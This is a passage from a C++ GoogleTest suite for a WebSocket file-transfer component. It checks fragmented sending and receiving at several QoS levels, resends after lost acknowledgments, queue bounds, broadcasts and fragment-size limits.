    const auto guidOf = [](int i) { return "P" + std::to_string(i); };
    transfer.Ports.Send = [&](const std::string& guid, const std::string& message) {
        TInbox& inbox = inboxes.at(static_cast<std::size_t>(std::stoi(guid.substr(1))));
        {
            std::lock_guard guard(inbox.Lock);
            inbox.Messages.push_back(Decode(guid, message));
        }
        inbox.Ready.notify_one();
        return true;
    };

    std::atomic<int> finished{0};
    std::vector<TPeerSender> peers;
    for (int i = 0; i < Peers; ++i) {
        peers.emplace_back("mt" + std::to_string(i), Content(300000, static_cast<std::uint32_t>(i)),
                           7000, qosLevel2);
    }
    std::vector<std::thread> threads;
    for (int i = 0; i < Peers; ++i) {
        threads.emplace_back([&, i] {
            const std::string guid = guidOf(i);
            TInbox& inbox = inboxes.at(static_cast<std::size_t>(i));
            transfer.ReadBinary(nullptr, guid, peers[static_cast<std::size_t>(i)].First());
            for (;;) {
                TWire wire;
                {
                    std::unique_lock lock(inbox.Lock);
                    if (!inbox.Ready.wait_for(lock, test::WaitUntilBound,
                                              [&] { return !inbox.Messages.empty(); })) {
                        ADD_FAILURE() << guid << " got no answer";
                        break;
                    }
                    wire = std::move(inbox.Messages.front());
                    inbox.Messages.pop_front();
                }
                if (wire.Header.Method() == FilesMethodFileReceived) break;
                if (wire.Header.Method() == FilesMethodFileRec) {
                    transfer.ReadBinary(
                        nullptr, guid,
                        peers[static_cast<std::size_t>(i)].FragmentAt(wire.Header.FilePosition()));
                }
            }
            ++finished;
        });
    }
    std::thread resender([&] {
        while (finished.load() < Peers)
            transfer.DoQoSTimer();
    });
    for (std::thread& t : threads)
        t.join();
    resender.join();

    for (int i = 0; i < Peers; ++i) {
        SCOPED_TRACE(i);
        const TPeerSender& peer = peers[static_cast<std::size_t>(i)];
        EXPECT_EQ(Sha256(ReadFile(dir / peer.Name)), Sha256(peer.Bytes));
    }
    EXPECT_EQ(transfer.ReceivedTransfers(), 0u);
    EXPECT_EQ(transfer.QueuedMessages(), 0u);
    std::error_code ignored;
    fs::remove_all(dir, ignored);
}

// --- sending ------------------------------------------------------------------

/// The client end of a server send: stores fragments where they claim to start.
struct TPeerReceiver {
    std::string Bytes;
    std::vector<std::string> Streaming;
    std::size_t LargestMessage = 0;  // bytes of the largest message taken
    void Take(const TWire& w) {
        Streaming.push_back(w.Header.Streaming());
        LargestMessage = std::max(LargestMessage, WriteFilesMessage(w.Header, w.Payload).size());
        if (w.Header.Streaming() == "stmFirst" || w.Header.Streaming() == "stmNone") return;
        const auto start = static_cast<std::size_t>(w.Header.FilePosition()) - w.Payload.size();
        ASSERT_EQ(start, Bytes.size());
        Bytes += w.Payload;
    }
};

struct TSendCase {
    const char* Name;
    std::size_t Size;
    std::int32_t BufferSize;
    std::size_t Fragments;
};

const TSendCase SendCases[] = {
    {"empty", 0, 100, 1},
    {"one byte", 1, 100, 1},
    {"exact multiple", 300, 100, 3},
    {"whole file at once", 1000, 0, 1},
    {"few MiB", 2 * 1024 * 1024 + 3, 512 * 1024, 5},
};

// Levels 0 and 1 push the first message and every fragment inside the call;
// the last fragment, and only it, is "stmLast".
TEST_F(TFilesTransferTest, SendsFilesAtLevels0And1) {
    for (const TwsQoS level : {qosLevel0, qosLevel1}) {
        for (const TSendCase& row : SendCases) {
            SCOPED_TRACE(std::string(row.Name) + " at " + QoSName(level));
            const std::string bytes = Content(row.Size, 3);
            WriteFile(Dir / "send" / "out.bin", bytes);
            Transfer.SendFile(Client, (Dir / "send" / "out.bin").string(), row.BufferSize, level,
                              "data", "F1");
            TPeerReceiver peer;
            const std::vector<TWire> out = Take();
            for (const TWire& w : out) {
                EXPECT_EQ(w.Guid, Client);
                EXPECT_EQ(w.Header.FileName(), "out.bin");
                EXPECT_EQ(w.Header.FileId(), "F1");
                EXPECT_EQ(w.Header.Data(), "data");
                EXPECT_EQ(w.Header.QoS(), QoSName(level));
                peer.Take(w);
            }
            std::vector<std::string> expected{"stmFirst"};
            expected.insert(expected.end(), row.Fragments - 1, "stmContinue");
            expected.push_back("stmLast");
            EXPECT_EQ(peer.Streaming, expected);
            EXPECT_EQ(Sha256(peer.Bytes), Sha256(bytes));
            EXPECT_EQ(Transfer.SentTransfers(), 0u);
            EXPECT_EQ(Transfer.QueuedMessages(), 0u);
        }
    }
}

TEST_F(TFilesTransferTest, Level1ConfirmationsRaiseSenderEvents) {
    int acks = 0;
    Transfer.OnFileSentAcknowledgment = [&acks](TqvtWSConnection*, const TqvtWSMessageFile&) {
        ++acks;
    };
    WriteFile(Dir / "send" / "a.bin", Content(10));
    Transfer.SendFile(Client, (Dir / "send" / "a.bin").string(), 5, qosLevel1, "", "");
    for (const TWire& w : Take()) {
        TqvtWSMessageFile ack = w.Header;
        ack.SetMethod(FilesMethodAcknowledgment);
        Feed(WriteFilesMessage(ack));
    }
    EXPECT_EQ(acks, 3);
    TqvtWSMessageFile done;
    done.Clear();
    done.SetFileName("a.bin");
    done.SetQoS("qosLevel1");
    done.SetMethod(FilesMethodFileReceived);
    Feed(WriteFilesMessage(done));
    EXPECT_EQ(Events, std::vector<std::string>{"sent a.bin"});
}

/// Answers a level-2 send the way a receiving client does until it ends.
void RunPeerReceive(std::deque<TWire>& out, TPeerReceiver& peer,
                    const std::function<void(const std::string&)>& feed) {
    for (int guard = 0; guard < 100000 && !out.empty(); ++guard) {
        TWire w = std::move(out.front());
        out.pop_front();
        if (w.Header.Method() != FilesMethodFile) continue;
        peer.Take(w);
        TqvtWSMessageFile reply = w.Header;
        reply.SetMethod(FilesMethodAcknowledgment);
        feed(WriteFilesMessage(reply));
        if (w.Header.Streaming() == "stmLast") {
            reply.SetMethod(FilesMethodFileReceived);
            feed(WriteFilesMessage(reply));
        } else {
            reply.SetMethod(FilesMethodFileRec);
            reply.SetFilePosition(static_cast<std::int64_t>(peer.Bytes.size()));
            feed(WriteFilesMessage(reply));
        }
    }
}

TEST_F(TFilesTransferTest, SendsFilesAtLevel2ByRequest) {
    for (const TSendCase& row : SendCases) {
        SCOPED_TRACE(row.Name);
        Events.clear();
        const std::string bytes = Content(row.Size, 5);
        WriteFile(Dir / "send" / "pull.bin", bytes);
        Transfer.SendFile(Client, (Dir / "send" / "pull.bin").string(), row.BufferSize, qosLevel2,
                          "", "");
        EXPECT_EQ(Transfer.SentTransfers(), 1u);
        TPeerReceiver peer;
        RunPeerReceive(Out, peer, [this](const std::string& m) { Feed(m); });
        std::vector<std::string> expected{"stmFirst"};
        expected.insert(expected.end(), row.Fragments - 1, "stmContinue");
        expected.push_back("stmLast");
        EXPECT_EQ(peer.Streaming, expected);
        EXPECT_EQ(Sha256(peer.Bytes), Sha256(bytes));
        EXPECT_EQ(Events, std::vector<std::string>{"sent pull.bin"});
        EXPECT_EQ(Transfer.SentTransfers(), 0u);
        EXPECT_EQ(Transfer.QueuedMessages(), 0u);
    }
}

// A fragment whose acknowledgment is lost goes out again with the same Id
// and the same bytes; so does a first message.
TEST_F(TFilesTransferTest, Level2ResendsAfterLostAcknowledgment) {
    Options.QoS.Timeout = 30;
    WriteFile(Dir / "send" / "r.bin", Content(2500, 9));
    Transfer.SendFile(Client, (Dir / "send" / "r.bin").string(), 1000, qosLevel2, "", "R");
    std::vector<TWire> first = Take();
    ASSERT_EQ(first.size(), 1u);
    Clock += std::chrono::seconds(31);
    Transfer.DoQoSTimer();
    std::vector<TWire> again = Take();
    ASSERT_EQ(again.size(), 1u);
    EXPECT_EQ(again[0].Header.Write(), first[0].Header.Write());

    TqvtWSMessageFile reply = first[0].Header;
    reply.SetMethod(FilesMethodAcknowledgment);
    Feed(WriteFilesMessage(reply));
    reply.SetMethod(FilesMethodFileRec);
    reply.SetFilePosition(1000);
    Feed(WriteFilesMessage(reply));
    std::vector<TWire> fragment = Take();
    ASSERT_EQ(fragment.size(), 1u);
    EXPECT_EQ(fragment[0].Header.FilePosition(), 2000);
    Clock += std::chrono::seconds(31);
    Transfer.DoQoSTimer();
    again = Take();
    ASSERT_EQ(again.size(), 1u);
    EXPECT_EQ(again[0].Header.Write(), fragment[0].Header.Write());
    EXPECT_EQ(again[0].Payload, fragment[0].Payload);
    EXPECT_EQ(again[0].Payload, Content(2500, 9).substr(1000, 1000));

    // Acknowledged: not sent again.
    reply = fragment[0].Header;
    reply.SetMethod(FilesMethodAcknowledgment);
    Feed(WriteFilesMessage(reply));
    Clock += std::chrono::seconds(31);
    Transfer.DoQoSTimer();
    EXPECT_TRUE(Take().empty());
}

// The last fragment stays servable until the receiver confirms the file.
TEST_F(TFilesTransferTest, Level2LastFragmentCanBeResent) {
    Options.QoS.Timeout = 0;
    WriteFile(Dir / "send" / "l.bin", Content(10));
    Transfer.SendFile(Client, (Dir / "send" / "l.bin").string(), 0, qosLevel2, "", "L");
    TqvtWSMessageFile reply = Take()[0].Header;
    reply.SetMethod(FilesMethodAcknowledgment);
    Feed(WriteFilesMessage(reply));
    reply.SetMethod(FilesMethodFileRec);
    Feed(WriteFilesMessage(reply));
    const std::vector<TWire> last = Take();
    ASSERT_EQ(last.size(), 1u);
    EXPECT_EQ(last[0].Header.Streaming(), "stmLast");
    Clock += std::chrono::seconds(1);
    Transfer.DoQoSTimer();
    const std::vector<TWire> again = Take();
    ASSERT_EQ(again.size(), 1u);
    EXPECT_EQ(again[0].Payload, Content(10));
}

TEST_F(TFilesTransferTest, ResendPassDropsItemsOfGoneConnections) {
    Options.QoS.Timeout = 0;
    WriteFile(Dir / "send" / "g.bin", Content(10));
    Transfer.SendFile("C9", (Dir / "send" / "g.bin").string(), 0, qosLevel2, "", "");
    Take();
    EXPECT_EQ(Transfer.QueuedMessages(), 1u);
    Gone.insert("C9");
    Clock += std::chrono::seconds(5);
    Transfer.DoQoSTimer();
    EXPECT_EQ(Transfer.QueuedMessages(), 0u);
    EXPECT_TRUE(Take().empty());
}

/// How many of this process's open descriptors point at `path`.
std::size_t OpenHandlesOf(const fs::path& path) {
    std::size_t count = 0;
    std::error_code error;
    for (const auto& entry : fs::directory_iterator("/proc/self/fd", error)) {
        std::error_code ignored;
        if (fs::read_symlink(entry.path(), ignored) == path) ++count;
    }
    return count;
}

// A level-2 send to a connection that is gone fails at once: the caller
// hears of it, and neither the open file nor the transfer nor its queued
// first message stays, so the same FileId goes out later.
TEST_F(TFilesTransferTest, Level2SendToAGoneConnectionFailsAndKeepsNothing) {
    const fs::path path = Dir / "send" / "gone.bin";
    WriteFile(path, Content(3000));
    Gone.insert("C9");
    try {
        Transfer.SendFile("C9", path.string(), 1000, qosLevel2, "", "G");
        ADD_FAILURE() << "no exception";
    } catch (const TqvtWSException& e) {
        EXPECT_STREQ(e.what(), MsgConnectionClosed);
    }
    EXPECT_EQ(Transfer.SentTransfers(), 0u);
    EXPECT_EQ(Transfer.QueuedMessages(), 0u);
    EXPECT_EQ(OpenHandlesOf(fs::canonical(path)), 0u);
    EXPECT_TRUE(Take().empty());

    Gone.clear();
    EXPECT_NO_THROW(Transfer.SendFile("C9", path.string(), 1000, qosLevel2, "", "G"));
    EXPECT_EQ(Transfer.SentTransfers(), 1u);
    EXPECT_EQ(OpenHandlesOf(fs::canonical(path)), 1u);
}

// Requests that are never acknowledged keep at most the bound of messages
// per connection for resending; other connections keep theirs.
TEST_F(TFilesTransferTest, Level2ResendQueueIsBoundedPerConnection) {
    const std::string path = (Dir / "send" / "asked.bin").string();
    WriteFile(path, Content(4000));
    Transfer.SendFile(Client, path, 1000, qosLevel2, "", "A");
    Transfer.SendFile("C2", path, 1000, qosLevel2, "", "B");
    const std::vector<TWire> firsts = Take();
    ASSERT_EQ(firsts.size(), 2u);
    TqvtWSMessageFile request = firsts[0].Header;
    request.SetMethod(FilesMethodFileRec);
    const std::size_t asked = TFilesTransfer::MaxQueuedPerConnection + 500;
    for (std::size_t i = 0; i < asked; ++i) {
        request.SetFilePosition(static_cast<std::int64_t>(i % 4) * 1000);
        Feed(WriteFilesMessage(request));
    }
    EXPECT_EQ(Take().size(), asked);  // every request was served
    EXPECT_EQ(Transfer.QueuedMessages(), TFilesTransfer::MaxQueuedPerConnection + 1);
}

TEST_F(TFilesTransferTest, Level2SecondSendOfSameTransferIsRefused) {
    const std::string path = (Dir / "send" / "twice.bin").string();
    WriteFile(path, Content(10));
    Transfer.SendFile(Client, path, 0, qosLevel2, "", "T");
    try {
        Transfer.SendFile(Client, path, 0, qosLevel2, "", "T");
        ADD_FAILURE() << "no exception";
    } catch (const TqvtWSException& e) {
        EXPECT_STREQ(e.what(), MsgAlreadySendingFile);
    }
    // Another connection may take the same FileId.
    EXPECT_NO_THROW(Transfer.SendFile("C2", path, 0, qosLevel2, "", "T"));
    EXPECT_EQ(Transfer.SentTransfers(), 2u);
}

TEST_F(TFilesTransferTest, SendOfMissingFileThrows) {
    EXPECT_THROW(Transfer.SendFile(Client, (Dir / "nope").string(), 0, qosLevel1, "", ""),
                 TqvtWSException);
    EXPECT_THROW(Transfer.SendFile(Client, (Dir / "nope").string(), 0, qosLevel2, "", ""),
                 TqvtWSException);
    EXPECT_EQ(Transfer.SentTransfers(), 0u);
    EXPECT_TRUE(Take().empty());
}

// A request is looked up, never made: one for an unknown transfer, or from
// another connection, sends nothing and opens nothing.
TEST_F(TFilesTransferTest, RequestForUnknownTransferSendsNothing) {
    WriteFile(Dir / "send" / "k.bin", Content(10));
    Transfer.SendFile(Client, (Dir / "send" / "k.bin").string(), 0, qosLevel2, "", "K");
    TqvtWSMessageFile request = Take()[0].Header;
    request.SetMethod(FilesMethodFileRec);
    Feed(WriteFilesMessage(request), "C2");
    request.SetFileId("UNKNOWN");
    Feed(WriteFilesMessage(request));
    EXPECT_TRUE(Take().empty());
    EXPECT_EQ(Transfer.SentTransfers(), 1u);
}

TEST_F(TFilesTransferTest, RequestBeyondTheFileFailsTheSend) {
    WriteFile(Dir / "send" / "b.bin", Content(10));
    Transfer.SendFile(Client, (Dir / "send" / "b.bin").string(), 0, qosLevel2, "", "B");
    TqvtWSMessageFile request = Take()[0].Header;
    request.SetMethod(FilesMethodFileRec);
    request.SetFilePosition(11);
    Feed(WriteFilesMessage(request));
    const std::vector<TWire> out = Take();
    ASSERT_EQ(out.size(), 1u);
    EXPECT_EQ(out[0].Header.Method(), FilesMethodFileReceivedError);
    EXPECT_EQ(Transfer.SentTransfers(), 0u);
    EXPECT_EQ(Transfer.QueuedMessages(), 0u);
}

TEST_F(TFilesTransferTest, CancelledFragmentRequestTellsTheReceiver) {
    Transfer.OnFileSentFragmentRequest = [](const TqvtWSMessageFile&, bool& cancel) {
        cancel = true;
    };
    WriteFile(Dir / "send" / "c.bin", Content(10));
    Transfer.SendFile(Client, (Dir / "send" / "c.bin").string(), 0, qosLevel2, "", "C");
    TqvtWSMessageFile request = Take()[0].Header;
    request.SetMethod(FilesMethodFileRec);
    Feed(WriteFilesMessage(request));
    const std::vector<TWire> out = Take();
    ASSERT_EQ(out.size(), 1u);
    EXPECT_EQ(out[0].Header.Method(), FilesMethodFileReceivedError);
    EXPECT_EQ(out[0].Header.Text(), MsgFileCancelled);
    EXPECT_EQ(Transfer.SentTransfers(), 0u);
}

// Broadcasts at levels 0 and 1 go to the channel in one run;
// level 2 opens one send per target, also with a shared FileId.
TEST_F(TFilesTransferTest, BroadcastsAtEveryLevel) {
    const std::string path = (Dir / "send" / "cast.bin").string();
    WriteFile(path, Content(250));
    Transfer.BroadcastFile(path, 100, "", qosLevel1, "test", "", "", "");
    const std::vector<TWire> out = Take();
    ASSERT_EQ(out.size(), 4u);
    for (const TWire& w : out) {
        EXPECT_EQ(w.Guid, "channel:test");
        EXPECT_EQ(w.Header.Channel(), "test");
    }
    EXPECT_EQ(out[0].Header.Streaming(), "stmNone");
    EXPECT_EQ(out[3].Header.Streaming(), "stmLast");

    Transfer.Ports.BroadcastTargets = [](const std::string& channel, const std::string&,
                                         const std::string&) {
        EXPECT_EQ(channel, "test");
        return std::vector<std::string>{"C1", "C2"};
    };
    Transfer.BroadcastFile(path, 100, "", qosLevel2, "test", "", "", "SHARED");
    const std::vector<TWire> firsts = Take();
    ASSERT_EQ(firsts.size(), 2u);
    EXPECT_EQ(firsts[0].Guid, "C1");
    EXPECT_EQ(firsts[1].Guid, "C2");
    EXPECT_EQ(Transfer.SentTransfers(), 2u);

    // A target whose send cannot start is reported and the next one follows.
    std::vector<std::string> failed;
    Transfer.Ports.ReportTargetError = [&failed](const std::string& guid, const std::exception&) {
        failed.push_back(guid);
    };
    Transfer.Ports.BroadcastTargets = [](const std::string&, const std::string&,
                                         const std::string&) {
        return std::vector<std::string>{"C1", "C3"};
    };
    Transfer.BroadcastFile(path, 100, "", qosLevel2, "test", "", "", "SHARED");
    EXPECT_EQ(failed, std::vector<std::string>{"C1"});
    EXPECT_EQ(Transfer.SentTransfers(), 3u);
}

// --- fragment sizes -------------------------------------------------------------

// Both ends of these transfers accept messages of a 20000-byte fragment and
// its header.
constexpr std::int64_t SmallFragment = 20000;
constexpr std::size_t SmallMessage = SmallFragment + FilesHeaderReserve;

class TFilesFragmentSizeTest : public TFilesTransferTest {
protected:
    void SetUp() override {
        TFilesTransferTest::SetUp();
        Transfer.Ports.MaxMessageSize = [](const std::string&) { return SmallMessage; };
    }
    static std::string RefusedText(std::int64_t fragment) {
        return "Fragment of " + std::to_string(fragment) +
               " bytes refused: this side accepts at most " + std::to_string(SmallFragment) +
               " bytes in one fragment.";
    }
};

// No message of a send is larger than the receiving side accepts, and a
// buffer size of 0 sends a file too large for one message in fragments of
// the largest size accepted; the first message announces the size used.
TEST_F(TFilesFragmentSizeTest, SendsNoFragmentLargerThanAccepted) {
    struct TCase {
        const char* Name;
        std::size_t Size;
        std::int32_t BufferSize;
        std::int32_t Announced;
        std::size_t Fragments;
    };
    const TCase cases[] = {
        {"within what is accepted", 50000, 5000, 5000, 10},
        {"above what is accepted", 50000, 100000, SmallFragment, 3},
        {"0 for a file that fits one message", SmallFragment, 0, 0, 1},
        {"0 for a file too large for one", 50000, 0, SmallFragment, 3},
    };
    EXPECT_EQ(Transfer.MaxFragmentSize(Client), SmallFragment);
    for (const TwsQoS level : {qosLevel0, qosLevel1, qosLevel2}) {
        for (const TCase& row : cases) {
            SCOPED_TRACE(std::string(row.Name) + " at " + QoSName(level));
            EXPECT_EQ(Transfer.EffectiveBufferSize(Client, row.BufferSize,
                                                   static_cast<std::int64_t>(row.Size)),
                      row.Announced);
            const std::string bytes = Content(row.Size, 4);
            WriteFile(Dir / "send" / "sized.bin", bytes);
            Transfer.SendFile(Client, (Dir / "send" / "sized.bin").string(), row.BufferSize, level,
                              "", "");
            ASSERT_FALSE(Out.empty());
            EXPECT_EQ(Out.front().Header.BufferSize(), row.Announced);
            TPeerReceiver peer;
            if (level == qosLevel2) {
                RunPeerReceive(Out, peer, [this](const std::string& m) { Feed(m); });
            } else {
                for (const TWire& w : Take())
                    peer.Take(w);
            }
            EXPECT_EQ(peer.Streaming.size(), row.Fragments + 1);
            EXPECT_LE(peer.LargestMessage, SmallMessage);
            EXPECT_EQ(Sha256(peer.Bytes), Sha256(bytes));
        }
    }
}

// Pushed fragments larger than this side accepts would end the connection
// halfway: such a send is refused at its first message, the sender is told
// why, and no file is made, partial or whole. One that fits arrives.
TEST_F(TFilesFragmentSizeTest, RefusesPushedFragmentsLargerThanAccepted) {
    struct TCase {
        const char* Name;
        std::size_t Size;
        std::int32_t BufferSize;
        std::int64_t Refused;  // the fragment size named; 0: accepted
    };
    const TCase cases[] = {
        {"fragments above the limit", 50000, SmallFragment + 1, SmallFragment + 1},
        {"the whole file at once, above it", SmallFragment + 1, 0, SmallFragment + 1},
        {"fragments at the limit", 50000, SmallFragment, 0},
        {"the whole file at once, at it", SmallFragment, 0, 0},
    };
    for (const TwsQoS level : {qosLevel0, qosLevel1}) {
        for (const TCase& row : cases) {
            SCOPED_TRACE(std::string(row.Name) + " at " + QoSName(level));
            const std::string name = std::string("sized-") + QoSName(level) + "-" + row.Name;
            TPeerSender peer(name, Content(row.Size), row.BufferSize, level);
            Events.clear();
            RunPeerSend(peer);
            const std::vector<TWire> replies = AllOut();
            if (row.Refused == 0) {
                EXPECT_EQ(Events, std::vector<std::string>{"received " + name});
                EXPECT_EQ(ReadFile(Dir / "save" / name), peer.Bytes);
                continue;
            }
            EXPECT_EQ(Events,
                      std::vector<std::string>{"received error " + RefusedText(row.Refused)});
            const auto told = std::count_if(replies.begin(), replies.end(), [&](const TWire& w) {
                return w.Header.Method() == FilesMethodFileSentError &&
                       w.Header.Text() == RefusedText(row.Refused);
            });
            EXPECT_EQ(told, 1);
            EXPECT_FALSE(fs::exists(Dir / "save" / name));
            EXPECT_FALSE(fs::exists(Dir / "save" / (name + FilesPartialSuffix)));
            EXPECT_EQ(Transfer.ReceivedTransfers(), 0u);
        }
    }
}

// At level 2 the receiver asks for fragments no larger than it accepts, so a
// sender that serves what it is asked for never sends one that is refused.
TEST_F(TFilesFragmentSizeTest, Level2RequestsAskForFragmentsThatAreAccepted) {
    for (const std::int32_t bufferSize : {0, 100000, 5000}) {
        SCOPED_TRACE(bufferSize);
        const std::string name = "pulled-" + std::to_string(bufferSize);
        TPeerSender peer(name, Content(50000, 2), bufferSize, qosLevel2);
        Feed(peer.First());
        for (int guard = 0; guard < 1000; ++guard) {
            std::vector<TqvtWSMessageFile> requests;
            for (TWire& w : Take()) {
                if (w.Header.Method() == FilesMethodFileRec) requests.push_back(w.Header);
            }
            if (requests.empty()) break;
            for (const TqvtWSMessageFile& request : requests) {
                // 0 asks for the rest at once.
                const std::int64_t asked = request.BufferSize() > 0
                                               ? request.BufferSize()
                                               : request.FileSize() - request.FilePosition();
                EXPECT_LE(asked, SmallFragment);
                if (bufferSize > 0 && bufferSize <= SmallFragment) {
                    EXPECT_EQ(request.BufferSize(), bufferSize);
                }
                peer.BufferSize = request.BufferSize();
                Feed(peer.FragmentAt(request.FilePosition()));
            }
        }
        EXPECT_EQ(ReadFile(Dir / "save" / name), peer.Bytes);
    }
}

// A level-2 sender serves a request for smaller fragments than it chose, and
// never larger ones.
TEST_F(TFilesTransferTest, Level2SendServesTheSizeARequestAsksForUpToItsOwn) {
    WriteFile(Dir / "send" / "asked.bin", Content(20000, 6));
    Transfer.SendFile(Client, (Dir / "send" / "asked.bin").string(), 5000, qosLevel2, "", "A");
    std::vector<TWire> first = Take();
    ASSERT_EQ(first.size(), 1u);
    TqvtWSMessageFile request = first.front().Header;
    request.SetMethod(FilesMethodFileRec);
    const std::pair<std::int32_t, std::size_t> asked[] = {{1000, 1000}, {100000, 5000}, {0, 5000}};
    std::int64_t position = 0;
    for (const auto& [bufferSize, served] : asked) {
        request.SetBufferSize(bufferSize);
        request.SetFilePosition(position);
        Feed(WriteFilesMessage(request));
        std::vector<TWire> out = Take();
        ASSERT_EQ(out.size(), 1u);
        EXPECT_EQ(out.front().Payload.size(), served);
        position += static_cast<std::int64_t>(served);
    }
}

}  // namespace
}  // namespace qvt
